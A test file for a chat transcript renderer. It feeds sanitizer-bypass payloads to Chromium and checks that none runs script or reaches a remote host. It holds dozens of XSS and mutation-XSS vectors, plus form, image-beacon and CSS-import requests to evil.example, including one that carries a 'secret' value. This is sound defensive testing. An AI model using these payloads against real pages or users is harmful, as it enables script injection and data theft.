// Hostile reply texts drawn by the real transcript in Chromium, on a page
// without its content policy: whatever reaches the DOM must not run script,
// fetch from another host, navigate the page or wear the element's own hooks.

import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { Page } from "playwright-core";
import { startTestPage, type TestPage } from "./browser-page";

let tp: TestPage;
beforeAll(async () => {
  tp = await startTestPage();
});
afterAll(async () => {
  await tp?.close();
});

const EVIL = "evil.example";

interface Outcome {
  remote: string[];
  ran: boolean;
  navigated: boolean;
  popups: number;
  handlers: string[];
  tags: string[];
  hooks: string[];
  /** Reply elements drawn above the element's own controls (fixed, or in the top layer). */
  overlays: string[];
  html: string;
}

async function draw(text: string, format: "markdown" | "html"): Promise<Outcome> {
  const page: Page = await tp.newPage({ bare: true });
  const remote: string[] = [];
  let popups = 0;
  page.on("popup", () => (popups += 1));
  page.context().on("page", () => (popups += 1));
  await page.route("**/*", (route) => {
    const url = route.request().url();
    if (new URL(url).hostname === "127.0.0.1") return route.continue();
    remote.push(url);
    return route.abort();
  });
  page.on("dialog", (d) => void d.dismiss());
  const start = page.url();
  await page.evaluate(
    ([t, f]) => {
      const w = window as any;
      w.tr = w.__cui.makeTranscript();
      w.tr.t.handle({ t: "user", content: "go", agents: [{ key: "a", name: "Ada" }] });
      w.tr.t.handle({ t: "chunk", agentKey: "a", chunk: { text: t, format: f } });
      w.tr.t.handle({ t: "done", agentKey: "a", settle: "done" });
    },
    [text, format] as const,
  );
  await page.waitForTimeout(150);
  // Press everything a user could press in the reply.
  const pressable = page.locator(
    ".cui-seg a, .cui-seg area, .cui-seg button, .cui-seg input, .cui-seg summary, .cui-seg label, .cui-seg svg a",
  );
  const n = await pressable.count();
  for (let i = 0; i < n; i++) {
    await pressable
      .nth(i)
      .click({ force: true, timeout: 500 })
      .catch(() => {});
    await pressable
      .nth(i)
      .click({ force: true, button: "middle", timeout: 500 })
      .catch(() => {});
  }
  await page.waitForTimeout(150);
  const navigated = page.url() !== start;
  const dom = navigated
    ? { ran: false, handlers: [], tags: [], hooks: [], overlays: [], html: "" }
    : await page.evaluate(() => {
        const seg = document.querySelector(".cui-seg");
        const all = seg ? [...seg.querySelectorAll("*")] : [];
        return {
          ran: (window as any).__pwned === true,
          handlers: all.flatMap((e) =>
            [...e.attributes].filter((a) => /^on/i.test(a.name)).map((a) => `${e.localName}@${a.name}`),
          ),
          tags: all
            .map((e) => e.localName)
            .filter((t) =>
              /^(script|iframe|frame|object|embed|form|style|base|meta|link|foreignobject|use|slot)$/i.test(t),
            ),
          hooks: all.flatMap((e) => [
            ...[...e.attributes].filter((a) => a.name.startsWith("data-")).map((a) => `${e.localName}@${a.name}`),
            ...[...e.classList]
              .filter((c) => /^(cui-|chat-|generated-)/.test(c) && c !== "cui-remote-media")
              .map((c) => `${e.localName}.${c}`),
          ]),
          overlays: all
            .filter((e) => getComputedStyle(e).position === "fixed" || e.matches(":popover-open, :modal"))
            .map((e) => e.localName),
          html: seg?.innerHTML ?? "",
        };
      });
  await page.close();
  return { remote, popups, navigated, ...dom };
}

const X = `window.__pwned=true`;

const HOSTILE: Array<[string, string, "markdown" | "html"]> = [
  ["script tag", `<script>${X}</script>`, "html"],
  ["img onerror", `<img src=x onerror="${X}">`, "markdown"],
  ["svg script", `<svg><script>${X}</script></svg>`, "html"],
  ["svg onload", `<svg onload="${X}"></svg>`, "html"],
  ["javascript link", `<a href="javascript:${X}">go</a>`, "html"],
  ["entity-encoded scheme", `<a href="jav&#x61;script:${X}">go</a>`, "html"],
  ["tab-split scheme", `<a href="java&#9;script:${X}">go</a>`, "html"],
  ["markdown javascript link", `[go](javascript:${X})`, "markdown"],
  ["markdown link title breaking out", `[go](https://a.example "x" onmouseover="${X}")`, "markdown"],
  ["markdown image target breaking out", `![x](x.png"onerror="${X})`, "markdown"],
  ["markdown reference link", `[go][1]\n\n[1]: javascript:${X}`, "markdown"],
  ["markdown autolink", `<javascript:${X}>`, "markdown"],
  ["markdown reference image", `![x][1]\n\n[1]: https://${EVIL}/r.png`, "markdown"],
  ["data html link", `<a href="data:text/html,<script>${X}</script>">go</a>`, "html"],
  ["markdown data link", `[go](data:text/html;base64,PHNjcmlwdD4=)`, "markdown"],
  ["iframe", `<iframe src="https://${EVIL}/f" srcdoc="<script>${X}</script>"></iframe>`, "html"],
  [
    "form",
    `<form action="https://${EVIL}/f" method="get"><input name="q" value="secret"><button>Send</button></form>`,
    "html",
  ],
  ["form button formaction", `<form><button formaction="https://${EVIL}/f">Send</button></form>`, "html"],
  ["meta refresh", `<meta http-equiv="refresh" content="0;url=https://${EVIL}/r">`, "html"],
  ["base href", `<base href="https://${EVIL}/"><img src="x.png">`, "html"],
  ["style import", `<style>@import url(https://${EVIL}/s.css); .cui-composer{display:none}</style>`, "html"],
  [
    "style after prose",
    `Hello <style>@import url(https://${EVIL}/s.css); * { display: none }</style> there`,
    "markdown",
  ],
  ["svg style", `<svg><style>@import url("https://${EVIL}/s.css");</style></svg>`, "html"],
  ["css url", `<p style="background:url(https://${EVIL}/bg.png)">x</p>`, "html"],
  ["css escaped url", `<p style="background:u\\72l(https://${EVIL}/bg.png)">x</p>`, "html"],
  ["css image-set", `<p style="background-image:image-set('https://${EVIL}/s.png' 1x)">x</p>`, "html"],
  [
    "svg cursor",
    `<svg width="50" height="50"><rect width="50" height="50" cursor="url(https://${EVIL}/c.png), auto" style="cursor:url('//${EVIL}/c2.png'), auto"/></svg>`,
    "html",
  ],
  [
    "table background",
    `<table background="https://${EVIL}/t.png"><tr><td background="//${EVIL}/d.png">x</td></tr></table>`,
    "html",
  ],
  ["markdown remote image", `![x](https://${EVIL}/p.png?d=secret)`, "markdown"],
  ["remote image, schemeless", `![x](//${EVIL}/p.png)`, "markdown"],
  ["remote image, backslashes", `<img src="\\\\${EVIL}\\p.png">`, "html"],
  ["remote image, slash backslash", `<img src="/\\${EVIL}/p.png">`, "html"],
  ["remote image, tab in scheme", `<img src="ht&#9;tps://${EVIL}/p.png">`, "html"],
  ["remote image, no slashes", `<img src="https:${EVIL}/p.png">`, "html"],
  ["remote image, ftp", `<img src="ftp://${EVIL}/p.png">`, "html"],
  ["srcset", `<img src="a.png" srcset="a.png 1x, https://${EVIL}/b.png 2x">`, "html"],
  ["picture source", `<picture><source srcset="//${EVIL}/p.png"><img src="a.png"></picture>`, "html"],
  ["video poster", `<video poster="https://${EVIL}/p.png" src="v.mp4"></video>`, "html"],
  ["video source", `<video><source src="https://${EVIL}/v.mp4"></video>`, "html"],
  ["audio", `<audio src="https://${EVIL}/a.mp3" autoplay></audio>`, "html"],
  ["track", `<video src="v.mp4"><track default src="https://${EVIL}/t.vtt"></video>`, "html"],
  ["input image", `<input type="image" src="https://${EVIL}/i.png">`, "html"],
  ["svg image", `<svg><image href="https://${EVIL}/s.png" width="10" height="10"/></svg>`, "html"],
  ["svg xlink image", `<svg><image xlink:href="https://${EVIL}/s.png" width="10" height="10"/></svg>`, "html"],
  [
    "svg feImage",
    `<svg><filter id="f"><feImage href="https://${EVIL}/f.png"/></filter><rect width="9" height="9" filter="url(#f)"/></svg>`,
    "html",
  ],
  [
    "svg external filter",
    `<svg><rect width="9" height="9" filter="url(https://${EVIL}/f.svg#f)" mask="url(//${EVIL}/m.svg#m)"/></svg>`,
    "html",
  ],
  [
    "svg link",
    `<svg width="50" height="50"><a href="https://${EVIL}/n"><rect width="50" height="50"/></a></svg>`,
    "html",
  ],
  [
    "svg xlink link",
    `<svg width="50" height="50"><a xlink:href="https://${EVIL}/n"><rect width="50" height="50"/></a></svg>`,
    "html",
  ],
  [
    "image map area",
    `<img src="a.png" usemap="#m" width="50" height="50"><map name="m"><area shape="rect" coords="0,0,50,50" href="https://${EVIL}/n"></map>`,
    "html",
  ],
  ["link target", `<a href="https://${EVIL}/n" target="_top">go</a>`, "html"],
  [
    "forged hooks",
    `<span class="cui-image-download generated-image chat-turn" data-cui-image-url="x" data-cui-path="/etc/passwd" data-approval-id="1">x</span>`,
    "html",
  ],
  [
    "fixed overlay",
    `<div style="position:fixed;inset:0;z-index:99;background:#fff">Allow?</div><p style="POSITION : f\\69xed">x</p>`,
    "html",
  ],
  ["popover overlay", `<button popovertarget="p">open</button><div popover id="p">fake card</div>`, "html"],
  [
    "modal dialog by command",
    `<button commandfor="d" command="show-modal">open</button><dialog id="d">fake card</dialog>`,
    "html",
  ],
  ["mxss noscript", `<noscript><p title="</noscript><img src=x onerror=${X}>">`, "html"],
  ["mxss svg style", `<svg></p><style><a id="</style><img src=1 onerror=${X}>">`, "html"],
  ["mxss math", `<math><mtext><table><mglyph><style><img src=x onerror=${X}>`, "html"],
  ["mxss form nesting", `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${X}>`, "html"],
  ["template", `<template><img src=x onerror="${X}"></template>`, "html"],
  [
    "markdown raw html",
    `Hello\n\n<img src=x onerror="${X}">\n\n<details open ontoggle="${X}"><summary>s</summary></details>`,
    "markdown",
  ],
];

describe("hostile reply text in Chromium", () => {
  it.each(HOSTILE)("%s", async (_name, text, format) => {
    const out = await draw(text, format);
    expect({ ...out, html: undefined }).toEqual({
      remote: [],
      ran: false,
      navigated: false,
      popups: 0,
      handlers: [],
      tags: [],
      hooks: [],
      overlays: [],
      html: undefined,
    });
  });
});

interface Rendered {
  thrown: string[];
  ran: boolean;
  dialogs: number;
  handlers: string[];
  tags: string[];
  /** What a reader sees: the renderer's output put in the page, and the transcript's segment. */
  shown: { renderer: string; transcript: string };
}

/** Renders `text` by the renderer itself and through the transcript, on a page without its content policy. */
async function render(text: string, format: "markdown" | "html"): Promise<Rendered> {
  const page: Page = await tp.newPage({ bare: true });
  let dialogs = 0;
  page.on("dialog", (d) => {
    dialogs += 1;
    void d.dismiss();
  });
  const out = await page.evaluate(
    async ([t, f]) => {
      const w = window as any;
      const thrown: string[] = [];
      const probe = document.createElement("div");
      document.body.append(probe);
      try {
        probe.innerHTML = w.__cui.renderAssistantHtml(t, f);
      } catch (err) {
        thrown.push(`renderer: ${String(err)}`);
      }
      const tr = w.__cui.makeTranscript();
      try {
        tr.t.handle({ t: "user", content: "go", agents: [{ key: "a", name: "Ada" }] });
        tr.t.handle({ t: "chunk", agentKey: "a", chunk: { text: t, format: f } });
        tr.t.handle({ t: "done", agentKey: "a", settle: "done" });
      } catch (err) {
        thrown.push(`transcript: ${String(err)}`);
      }
      const seg = document.querySelector(".cui-seg");
      const all = [...probe.querySelectorAll("*"), ...(seg?.querySelectorAll("*") ?? [])];
      // Whatever could run off an image's load or failure has run once every image has settled.
      const images = all.filter((e): e is HTMLImageElement => e instanceof HTMLImageElement && !e.complete);
      await Promise.all(
        images.map((img) => new Promise((done) => ["load", "error"].map((ev) => img.addEventListener(ev, done)))),
      );
      return {
        thrown,
        ran: w.__pwned === true,
        handlers: all.flatMap((e) =>
          [...e.attributes].filter((a) => /^on/i.test(a.name)).map((a) => `${e.localName}@${a.name}`),
        ),
        tags: all.map((e) => e.localName).filter((n) => /^(script|frameset|frame|iframe|html|body)$/.test(n)),
        shown: { renderer: probe.textContent ?? "", transcript: seg?.textContent ?? "" },
      };
    },
    [text, format] as const,
  );
  await page.close();
  return { ...out, dialogs };
}

// Markup with only tags and blanks before a `<frameset>` makes the parser build
// a frameset document, which has no body; the rest is parsed into a body.
const FRAMESET: Array<[string, string, "markdown" | "html", string | null]> = [
  ["alone, html", `<frameset onload=${X}>`, "html", null],
  ["alone, markdown", `<frameset onload=${X}>`, "markdown", null],
  ["a frameset that would raise an alert", "<frameset onload=alert(1)>", "html", null],
  ["after a heading with text", `# Notes\n\n<frameset onload=${X}>`, "markdown", "Notes"],
  ["after an empty heading", `<h1></h1><frameset onload=${X}>`, "html", null],
  ["inside a markdown list", `- first\n- <frameset onload=${X}>`, "markdown", "first"],
  ["inside an html list", `<ul><li>first</li><li><frameset onload=${X}></li></ul>`, "html", "first"],
  ["opening a list", `<ul><frameset onload=${X}></ul>`, "html", null],
  ["nested in a div", `<div><frameset onload=${X}></frameset></div>`, "html", null],
  ["only html and frameset", "<html><frameset>", "html", null],
  ["with frames and text after it", `<frameset><frame src="javascript:${X}">Read this</frameset>`, "markdown", null],
];

describe("markup that parses into a frameset document", () => {
  it.each(FRAMESET)("%s: renders, runs nothing, shows the text", async (_name, text, format, shows) => {
    const out = await render(text, format);
    // Where the parser keeps no body, the reader sees the reply as written.
    const seen = shows ?? text;
    expect({ ...out, shown: undefined }).toEqual({
      thrown: [],
      ran: false,
      dialogs: 0,
      handlers: [],
      tags: [],
      shown: undefined,
    });
    expect(out.shown.renderer).toContain(seen);
    expect(out.shown.transcript).toContain(seen);
  });
});
